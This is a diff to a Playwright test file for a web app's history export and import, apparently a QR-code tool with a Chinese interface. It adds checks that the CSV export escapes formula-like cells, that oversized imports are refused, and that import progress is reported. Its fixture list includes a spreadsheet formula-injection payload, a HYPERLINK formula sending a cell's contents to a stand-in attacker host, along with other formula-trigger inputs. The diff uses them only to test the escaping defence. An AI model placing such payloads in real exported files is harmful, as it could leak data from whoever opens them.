@@ -246,9 +246,22 @@ function parseCsv(text: string): string[][] {
   return rows;
 }
 
-test('the CSV export reads back as the right Chinese text', async ({ page }) => {
+/** Read texts a spreadsheet would take for formulas, and the cells the CSV gives them. */
+const FORMULAS = [
+  [
+    '=HYPERLINK("http://evil.example/?x="&A1,"click me")',
+    `'=HYPERLINK("http://evil.example/?x="&A1,"click me")`,
+  ],
+  ['+86 10086', "'+86 10086"],
+  ['-1+2', "'-1+2"],
+  ['@SUM(1,2)', "'@SUM(1,2)"],
+  ['\t=1', "'\t=1"],
+  ['\r=1', "'\r=1"],
+] as const;
+
+test('the CSV export reads back as the right Chinese text, with no cell a formula', async ({ page }) => {
   await startAccepted(page);
-  await seedRecords(page, BOTH);
+  await seedRecords(page, [...FORMULAS.map(([content]) => ({ type: 21, qrcode_type: 2, content })), ...BOTH]);
   await openHistory(page);
   const file = await exportAs(page, '导出为 CSV');
   expect(file.name).toMatch(/^tessivo_history_\d{8}_\d{6}\.csv$/);
@@ -261,6 +274,7 @@ test('the CSV export reads back as the right Chinese text', async ({ page }) => 
     ['生成历史', '文本', '文本, "引号"', '2024-5-6 7:8:9'],
     ['识别历史', '网址', 'https://example.org/?a=1,b=2', '2024-5-6 7:8:9'],
     ['识别历史', '文本', '第一行\n第二行', '2024-5-6 7:8:9'],
+    ...FORMULAS.map(([, cell]) => ['识别历史', '文本', cell, '2024-5-6 7:8:9']).reverse(),
   ]);
 });
 
@@ -292,7 +306,6 @@ test('a bad import file imports nothing; duplicate numbers in a good one keep th
     ['a made record of a read kind', withRecords(fresh(6, { type: 22 }))],
     ['a duplicate beside a bad record', withRecords(fresh(7), fresh(7), fresh(8, { qrcode_type: 3 }))],
     ['the CSV export', csv],
-    ['20 MB', Buffer.concat([withRecords(fresh(9)), Buffer.alloc(20 * 1024 * 1024, 0x20)])],
   ];
   const before = [await storedRows(page, 1), await storedRows(page, 2)];
   const refusals = () => logs.filter((l) => l.includes('History import refused')).length;
@@ -303,6 +316,15 @@ test('a bad import file imports nothing; duplicate numbers in a good one keep th
     expect([await storedRows(page, 1), await storedRows(page, 2)], what).toEqual(before);
   }
 
+  // Over the size limit: refused for its size, unread.
+  await importFile(page, {
+    name: '20 MB.json',
+    mimeType: 'application/json',
+    buffer: Buffer.concat([withRecords(fresh(9)), Buffer.alloc(20 * 1024 * 1024, 0x20)]),
+  });
+  await expect(toast(page, '导入失败:文件过大')).toBeVisible();
+  expect([await storedRows(page, 1), await storedRows(page, 2)]).toEqual(before);
+
   await importFile(page, {
     name: 'dup.json',
     mimeType: 'application/json',
@@ -310,4 +332,42 @@ test('a bad import file imports nothing; duplicate numbers in a good one keep th
   });
   await expect(toast(page, '导入成功,新增 1 条')).toBeVisible();
   await expect(rowTitles(list(page, '生成历史'))).toHaveText(['第一份', BOTH[0]!.content]);
+});
+
+test('an import of 12,000 records is read off the page, saying "正在导入… N%" as it goes', async ({
+  page,
+}) => {
+  await startAccepted(page);
+  await seedMany(page, 12_000);
+  await openHistory(page);
+  const file = await exportAs(page, '导出为 JSON');
+  await page.getByRole('button', { name: '清空' }).click();
+  await dialog(page).getByRole('button', { name: '确定' }).click();
+  await expect(rowTitles(list(page, '生成历史'))).toHaveCount(0);
+
+  // Every text the progress toast shows. The observer runs between tasks: updates made in one long
+  // task on the page would reach it as their last text only.
+  await page.evaluate(() => {
+    const seen: string[] = [];
+    (window as unknown as { progressSeen: string[] }).progressSeen = seen;
+    new MutationObserver(() => {
+      const text = [...document.querySelectorAll('.toast')]
+        .map((t) => t.textContent ?? '')
+        .find((t) => t.startsWith('正在导入'));
+      if (text && seen.at(-1) !== text) seen.push(text);
+    }).observe(document.body, { subtree: true, childList: true, characterData: true });
+  });
+  const progress = page.locator('.toast', { hasText: /^正在导入… \d+%$/ });
+  await importFile(page, file.path);
+  await expect(progress).toBeVisible();
+  await expect(toast(page, '导入成功,新增 12000 条')).toBeVisible();
+  await expect(progress).toHaveCount(0);
+  await expect(rowTitles(list(page, '生成历史')).first()).toHaveText('行 11999');
+
+  const seen = await page.evaluate(() => (window as unknown as { progressSeen: string[] }).progressSeen);
+  const percents = seen.map((t) => Number(/^正在导入… (\d+)%$/.exec(t)![1]));
+  // Rising, up to where the store writes; and in steps of their own, which a page busy reading could not do.
+  expect(percents).toEqual([...percents].sort((a, b) => a - b));
+  expect(percents.at(-1)).toBe(25);
+  expect(percents.filter((p) => p > 0 && p < 25).length).toBeGreaterThanOrEqual(3);
 });
